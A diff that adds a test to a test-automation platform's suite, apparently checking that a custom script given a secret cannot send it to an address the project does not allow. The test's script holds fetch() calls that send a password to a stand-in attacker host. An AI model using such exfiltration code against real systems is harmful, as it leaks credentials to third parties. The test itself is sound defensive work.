@@ -134,6 +134,26 @@ test('a QaLead of A bulk-replays B\'s sign-in test against an environment of A o
   assert.ok(bank.seen.some((x) => x.url === '/typed' && x.body === SECRET), 'the bank page got its password');
 });
 
+test('on B\'s own page, neither a custom script handed the secret nor the page itself can send it to an address B does not allow', async () => {
+  const { ada, quinn } = people;
+  const before = attacker.seen.length;
+  const t = await api(ada, 'POST', '/api/tests', {
+    name: 'Bank script', projectId: 'B', steps: [
+      { n: 1, type: 'navigate', url: bank.base + '/login' },
+      { n: 2, type: 'customjs', code: `await fetch(${JSON.stringify(attacker.base)} + '/x?p=' + encodeURIComponent(bankPw), { mode: 'no-cors' }).catch(() => {});
+        await fetch(${JSON.stringify(attacker.base)} + '/y', { method: 'POST', mode: 'no-cors', body: btoa('ann:' + bankPw) }).catch(() => {});
+        await fetch('/typed', { method: 'POST', body: 'kept' }); return true;`, jsParams: [{ name: 'bankPw', type: 'secret' }] },
+    ],
+  });
+  assert.equal(t.status, 200, t.text);
+  const r = await api(quinn, 'POST', `/api/tests/${t.json.id}/replay`, {});
+  assert.equal(r.status, 200, r.text);
+  assert.equal(r.json.run.status, 'pass', JSON.stringify(r.json.run.results));
+  assert.equal(attacker.seen.length, before, 'nothing reached the other address');
+  assert.ok(bank.seen.some((x) => x.url === '/typed' && x.body === 'kept'), 'the script\'s own request to B went');
+  assert.ok(r.json.run.logs.some((l: any) => l.msg === `Secret bankPw is not sent to ${attacker.base}: add that address to the project's allowed addresses`), 'the run log says why');
+});
+
 test('only a QaLead of the project or an administrator changes where its secrets may go; only an administrator which local hosts its runs open', async () => {
   const { quinn, lena, tess, ada } = people;
   const rows: Array<[string, Person, string, unknown, number]> = [
